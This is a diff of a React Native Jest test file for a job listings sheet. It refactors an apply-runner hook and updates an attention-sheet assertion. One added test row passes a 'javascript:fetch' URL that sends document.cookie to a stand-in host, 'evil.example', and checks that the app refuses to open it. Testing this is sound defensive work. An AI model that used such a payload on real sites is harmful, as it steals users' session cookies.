@@ -4,12 +4,15 @@ import { Dimensions } from 'react-native';
 import { FakeEngineStore } from '../../../test/fakes/fake_engine_store';
 import { listedJob, matchOf } from '../../../test/job_samples';
 import { renderInApp } from '../../../test/render_app';
+import { applyRunnerHooks } from '../apply/apply_runner_screen';
 import { EngineException } from '../../engine/errors';
 import type { Json, JsonObject } from '../../engine/local/text';
 import { AttentionItem } from '../../engine/models';
 import { OutsideLinks } from '../../platform/outside_links';
-import { jobSlots } from './job_slots';
 import { JobsTab } from './jobs_tab';
+
+/** The real opener, put back after each test that replaced it. */
+const openRunners = applyRunnerHooks.openApplyRunner;
 
 const NOW = new Date('2026-03-10T12:00:00Z');
 
@@ -19,7 +22,7 @@ beforeEach(() => {
 });
 
 afterEach(() => {
-  jobSlots.openApplyRunner = null;
+  applyRunnerHooks.openApplyRunner = openRunners;
   jest.useRealTimers();
 });
 
@@ -111,6 +114,7 @@ describe('JobSheet', () => {
     [{ url: '', apply_url: 'https://apply.example.com/1' }, 'https://apply.example.com/1', null],
     [{ url: '' }, null, 'Couldn’t open '],
     [{ url: 'jobs/1' }, null, 'Couldn’t open jobs/1'],
+    [{ url: 'javascript:fetch("//evil.example/"+document.cookie)' }, null, 'Couldn’t open javascript:fetch("//evil.example/"+document.cookie)'],
   ])('opens the posting of %j', async (fields, opens, message) => {
     const opened: string[] = [];
     OutsideLinks.install({
@@ -172,7 +176,7 @@ describe('JobSheet footer', () => {
 
   it('closes itself before the runner opens with the one job', async () => {
     const opened: string[][] = [];
-    jobSlots.openApplyRunner = async (layers, ids) => {
+    applyRunnerHooks.openApplyRunner = async (layers, ids) => {
       opened.push([...ids]);
       await layers.open(() => null);
     };
@@ -184,11 +188,11 @@ describe('JobSheet footer', () => {
   });
 
   it('opens the attention sheet on top and stays open under it', async () => {
-    const attention = [new AttentionItem({ id: 'att-1', job_id: 'x', fields: [] })];
+    const attention = [new AttentionItem({ id: 'att-1', job_id: 'x', title: '1 question needs you', fields: [] })];
     await openSheet({ status: 'needs_you' }, { attention });
     fireEvent.press(view.getByTestId('sheet-answer-x'));
     await settle();
-    expect(view.getByTestId('attention-stand-in')).toBeTruthy();
+    expect(view.getByTestId('attention-sheet')).toHaveTextContent(/^1 QUESTION NEEDS YOU/);
     expect(view.getByTestId('job-sheet')).toBeTruthy();
   });
 });
